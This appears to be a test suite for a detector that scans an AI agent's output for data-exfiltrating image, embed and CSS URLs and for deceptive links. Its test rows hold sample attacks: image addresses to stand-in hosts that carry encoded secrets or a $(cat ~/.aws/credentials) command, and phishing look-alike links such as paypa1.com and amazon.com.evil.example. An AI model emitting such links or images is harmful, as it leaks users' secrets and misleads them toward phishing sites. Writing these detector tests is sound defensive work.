// Links and rendered resources in what the agent prints: any web address (out-links), images,
// embeds and previews whose address carries data (egress-rendered-image, then
// egress-rendered-extended where the first test finds nothing), and links that show one address
// and open another (out-link-deceptive), judged through the real engine.
import { test } from "node:test";
import assert from "node:assert/strict";

import { safeRegex } from "../src/safe-regex.js";
import { deceptive, displayed, registrable } from "../data/output-links.js";
import { expectFindingRows, findingRow, row } from "./support/real-engine.mjs";

const IMAGE = "egress-rendered-image";
const EXTENDED = "egress-rendered-extended";
const DECEPTIVE = "out-link-deceptive";
const B64 = "U2VjcmV0UGFzc3dvcmQxMjM0NTY3ODkw"; // 32 mixed-case base64 characters
const hex = (text) => Buffer.from(text).toString("hex");
const base64url = (text) => Buffer.from(text).toString("base64url");

test("out-links: any web address in output, and nothing in what the user sends", () => {
  expectFindingRows(17, "output", [
    ["see https://example.com/docs for details", "out-links"],
    ["(http://127.0.0.1:8080)", "out-links"],
    ["no address here, only example.com", null],
  ]);
  assert.equal(findingRow("see https://example.com/docs", "prompt", 17), null);
});

test("egress-rendered-image: an image or preview whose query or path carries data", () => {
  expectFindingRows(71, "output", [
    ["![chart](https://img.example.com/c.png?v=3)", null],
    [`![chart](https://img.example.com/c.png?d=${B64})`, IMAGE],
    [`<img alt="x" src="https://img.example.com/p.gif?q=${B64}">`, IMAGE],
    [`[status](https://status.example.com/badge?d=${B64}).`, IMAGE], // a preview; the full stop is the sentence's
    ["![x](https://img.example.com/p.png?u=jane.doe@example.com)", IMAGE],
    ["![x](https://img.example.com/p.png?u=jane.doe%40example.com)", IMAGE],
    ["![x](https://img.example.com/{{user.email}}/p.png)", IMAGE],
    ["![x](https://img.example.com/p.png#${SECRET})", IMAGE],
    ["![x](https://img.example.com/p.png?k=$(cat%20~/.aws/credentials))", IMAGE],
    [`![x](https://img.example.com/p.png?h=${"0123456789abcdef".repeat(4)})`, null], // a cache-busting digest
    ["![x](https://img.example.com/p.png?id=abcdefghijklmnopqrstuvwxyz0123)", null], // one case only
    ["![x](https://img.example.com/p.png?id=ABCDEFGHIJKLMNOPQRSTUVWXYZ0123)", null],
    ["[docs](https://docs.example.com/guide?page=2&lang=en)", null],
    [`the value ${B64} and https://img.example.com/p.png?d=${B64}`, null], // no image, no link text
  ]);
});

test("egress-rendered-extended: embeds, CSS, reference images, data in path segments and secret-named parameters", () => {
  const sentence = "the database password is hunter2";
  expectFindingRows(71, "output", [
    [`![x](https://img.example.com/${hex(sentence)})`, EXTENDED],
    [`![x](https://img.example.com/t/${hex(sentence)}.png)`, EXTENDED],
    [`![x](https://img.example.com/t/${base64url(sentence)}.gif)`, EXTENDED],
    ["![x](https://img.example.com/p.png?secrets=private%20data)", EXTENDED],
    ["![x](https://img.example.com/p.png?v=private%20data)", null],
    ["![x](https://img.example.com/p.png?secrets=abc)", null], // too short to carry anything
    [`<iframe src="https://frame.example.com/e?q=${hex(sentence)}"></iframe>`, EXTENDED],
    [`<video poster="https://v.example.com/p/${hex(sentence)}.jpg"></video>`, EXTENDED],
    [`<img srcset="https://i.example.com/a.png 1x, https://i.example.com/${hex(sentence)}.png 2x">`, EXTENDED],
    [`<link rel="prefetch" href="https://i.example.com/${hex(sentence)}">`, EXTENDED],
    [`<link rel="canonical" href="https://i.example.com/${hex(sentence)}">`, null], // never fetched
    [`<a href="https://i.example.com/${hex(sentence)}">x</a>`, null], // a click, not a render
    [`<div style="background:url('https://i.example.com/${hex(sentence)}')"></div>`, EXTENDED],
    [`![logo][l]\n\n[l]: https://i.example.com/${hex(sentence)}`, EXTENDED],
    [`![logo]\n\n[Logo]: https://i.example.com/${hex(sentence)}`, EXTENDED], // the alt text is the label
    [`![logo][l]\n\n[unused]: https://i.example.com/${hex(sentence)}`, null],
    [`![x](https://127.0.0.1/${hex(sentence)})`, null],
    [`![x](http://build.local/${hex(sentence)})`, null],
    [`![x](http://172.20.1.5/${hex(sentence)})`, null],
    [`![x](http://172.32.1.5/${hex(sentence)})`, EXTENDED], // outside 172.16/12
    // Image proxies encode their source, which is not data.
    [`![x](https://proxy.example.com/${base64url("https://cdn.example.com/cat.png")})`, null],
    [`![x](https://proxy.example.com/${base64url('{"bucket":"media","key":"cat.png","edits":{}}')})`, null],
    [`![x](https://img.example.com/p/${"0123456789abcdef".repeat(4)}.png)`, null],
  ]);
});

test("egress-rendered-extended: one value split across many image requests to one host and path", () => {
  const images = (values) => values.map((v) => `![](https://t.example.com/p.gif?c=${v})`).join("\n");
  expectFindingRows(71, "output", [
    [images([..."abcdefgh"]), EXTENDED],
    [images(["ab", "cd", "ef", "gh", "ij", "kl", "mn", "o1"]), EXTENDED],
    [images(Array.from({ length: 10 }, (_, i) => i + 1)), null], // purely numeric
    [images([..."abcdefg"]), null], // seven requests
    [images([..."abcdefg", "long"]), null], // one value longer than three characters
    [[..."abcdefgh"].map((v, i) => `![](https://t.example.com/p${i}.gif?c=${v})`).join("\n"), null], // eight paths
  ]);
});

test("out-link-deceptive: the shown address and the real one, by shape", () => {
  expectFindingRows(75, "output", [
    ["[paypal.com](https://paypa1.com/login)", DECEPTIVE], // homoglyph
    ["[github.com](https://gihtub.com)", DECEPTIVE], // typo, two positions
    ["[stripe.com](https://striipe.com/pay)", DECEPTIVE], // one letter inserted
    ["[microsoft.com](https://rnicrosoft.com)", DECEPTIVE],
    ["[amazon.com](https://amazon.com.evil.example/signin)", DECEPTIVE], // the shown domain as a subdomain
    ["[amazon.com](https://amazon-support.example)", DECEPTIVE], // the brand as a token in front
    ["[bank.com](https://203.0.113.9/login)", DECEPTIVE],
    ["[apple.com](https://xn--pple-43d.com)", DECEPTIVE],
    ['<a href="https://login.evil.example/">https://<b>google.com</b></a>', DECEPTIVE],
    ["[https://docs.acme.com](https://tracker.example.net/x)", DECEPTIVE], // a scheme shown, another site opened
    ["[acme.com/team/projects/42](https://other.example.net/team/projects/42)", DECEPTIVE],
    ["[github.com\u202Emoc.elgoog](https://github.com)", DECEPTIVE],
    ["https://accounts.google.com@evil.example/login", DECEPTIVE], // a user part that reads as a domain
    ["[example.com](https://www.example.com)", null],
    ["[acme.com](https://widgets.example.net)", null], // a renamed link, nothing shown that it imitates
    ["[example.co.uk](https://shop.example.co.uk/basket)", null],
    ["[google.com](https://google.de)", null], // the brand on another country domain
    ["[setup.py](https://github.com/acme/tool/blob/main/setup.py)", null],
    ["[README.md](https://gitlab.example.com/acme/tool)", null],
    ["[github.com](https://web.archive.org/web/2024/https://github.com/)", null], // a wrapper that carries it
    ["[https://acme.com](https://eur01.safelinks.example.net/?url=https%3A%2F%2Facme.com)", null],
    ["[https://docs.acme.com](https://click.mailer.example.net/x)", null], // a click-tracking redirector
    ["[https://example.com](https://bit.ly/x)", null], // a shortener
    ["[google.com](https://googleapis.com)", null], // a brand family
    ["[acme.com/bob](https://other.example.net/bob)", null], // one short segment is a coincidence
    ["https://user:pw@evil.example/login", null],
    ["![github.com](https://evil.example/x.png)", null], // an image, not a link
  ]);
});

test("the shown address, the registrable domain and the order of the decisions", () => {
  assert.deepEqual(displayed(" https://Example.com/a?b=1. "), { host: "example.com", path: "/a?b=1", scheme: true });
  assert.deepEqual(displayed("www.example.zz"), { host: "www.example.zz", path: "", scheme: false });
  for (const text of ["setup.py", "see example.com", "example.zz", "", "<b></b>", "<https://example.com>"])
    assert.equal(displayed(text), null, text);
  assert.equal(registrable("a.b.example.co.uk."), "example.co.uk");
  assert.equal(registrable("a.b.example.com"), "example.com");
  assert.equal(registrable("203.0.113.9"), "203.0.113.9");
  assert.equal(deceptive(displayed("example.com"), "not a url"), false);
  assert.equal(
    deceptive(displayed("example.com"), "https://example.com/\u200B"),
    true,
    "an invisible character in the target",
  );
});

test("the rows stand in the registry's order, run on output only, and their prefilters pass the guard", () => {
  const sentence = "the database password is hunter2";
  // Both tests fire: the first test's finding is kept.
  assert.equal(
    findingRow(`![a](https://i.example.com/p.png?d=${B64}) ![b](https://i.example.com/${hex(sentence)})`, "output", 71),
    IMAGE,
  );
  assert.equal(findingRow(`![x](https://img.example.com/p.png?d=${B64})`, "prompt", 71), null);
  assert.equal(findingRow("[paypal.com](https://paypa1.com)", "file", 75), null);
  for (const id of ["out-links", IMAGE, EXTENDED, DECEPTIVE]) {
    for (const p of row(id).patterns) assert.ok(safeRegex(p.source, p.flags + "g"), `${id}: ${p.source}`);
  }
});
